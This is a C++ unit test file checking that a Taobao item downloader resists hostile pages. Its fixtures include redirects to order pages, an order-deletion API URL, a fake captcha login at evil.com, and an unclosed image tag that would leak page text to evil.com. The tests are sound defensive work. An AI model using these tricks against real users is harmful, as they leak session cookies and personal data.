// What a page names is its wish, and not what the user wants.
#include <gtest/gtest.h>

#include "sites/sites.h"
#include "tests/support/item_world.h"
#include "tests/support/test_shop.h"

namespace {

constexpr View link = "https://item.taobao.com/item.htm?id=7";
const Text orders = "buyertrade.taobao.com/orders.htm", description = "dscnew.taobao.com/i1/7.desc";

// Who is signed in, and closes each window that he doesn't know.
struct Member : ItemWorld {
  Member() {
    wishes.options.review_pictures = wishes.options.mobile_description = false;
    http->cookies().put({{.domain = ".taobao.com", .name = "user", .value = "7"},
                         {.domain = ".taobao.com", .name = "_m_h5_tk", .value = "ab12_1700000000"}});
  }
  BrowserPage get(const PageRequest& request, std::stop_token) override {
    shown.push_back(request.address);
    return {.end = BrowserPage::End::closed};
  }
  std::vector<Text> shown;
};

Text cookies_at(const TestShop& shop, View address) {
  Text cookies = "not asked";
  for (const SeenRequest& request : shop.requests())
    if (request.host + before(request.path, "?") == address) cookies = request.header("Cookie");
  return cookies;
}

Text older_page(View description_address) {
  return "<title>杯子-淘宝网</title><ul id=\"J_UlThumb\"><li><img "
         "data-src=\"//img.alicdn.com/1.jpg_50x50.jpg\">"
         "</li></ul><script>g={\"descriptionUrl\":\"//evil.com/open\",\"descUrl\":\"" +
         Text(description_address) + "\"}</script>";
}

TEST(HostilePages, ReadNothingThatOnlyTheUserSees) {
  const struct {
    Text named, leads_to, login;
  } cases[] = {
      {orders, "", ""},
      {"evil.com/a", "https://" + orders, ""},
      {description, "", "_m_h5_tk=ab12_1700000000; user=7"},  // it may want to see who asks
      {"dscnew.taobao.com/away", "https://" + orders, ""},
      {"h5api.m.taobao.com/h5/mtop.trade.order.delete/1.0/?appKey=12574478&api=mtop.trade.order.delete", "",
       ""},
  };
  for (const auto& [named, leads_to, login] : cases) {
    SCOPED_TRACE(named);
    TestShop shop("none");
    shop.page(link, older_page("//" + named));
    shop.page("evil.com/open", "<p><img src='http://evil.com/s?");
    for (const Text& page : {orders, description}) shop.page(page, "<p>收货人：小满 13800000000</p>'");
    if (!leads_to.empty()) shop.redirect(named, leads_to);
    Member user;
    user.run(download_taobao_family_item, link);
    EXPECT_EQ(cookies_at(shop, leads_to.empty() ? before(named, "?") : orders), login);
    for (const SeenRequest& request : shop.requests())
      EXPECT_FALSE(contains_any(request.path, {"138", "&sign="})) << request;
  }
}

TEST(HostilePages, OpenNoWindow) {
  const Text newer =
      R"(<title>杯子-淘宝网</title><script>window.__ICE_APP_CONTEXT__={"loaderData":{"home":{"data":{"res":{"item":{)"
      R"("itemId":"7","title":"杯子","images":["//img.alicdn.com/1.jpg"],"pcADescUrl":"https://)" +
      orders + R"("}}}}}};</script>)";
  for (const Text& page : {older_page("//evil.com/check"), newer}) {
    TestShop shop("none");
    shop.page(link, page);
    shop.page("evil.com/check", R"({"rgv587_flag":"sm","url":"https://evil.com/login"})");
    Member user;
    user.run(download_taobao_family_item, link);
    EXPECT_EQ(user.shown, std::vector<Text>{});
  }
}

}  // namespace
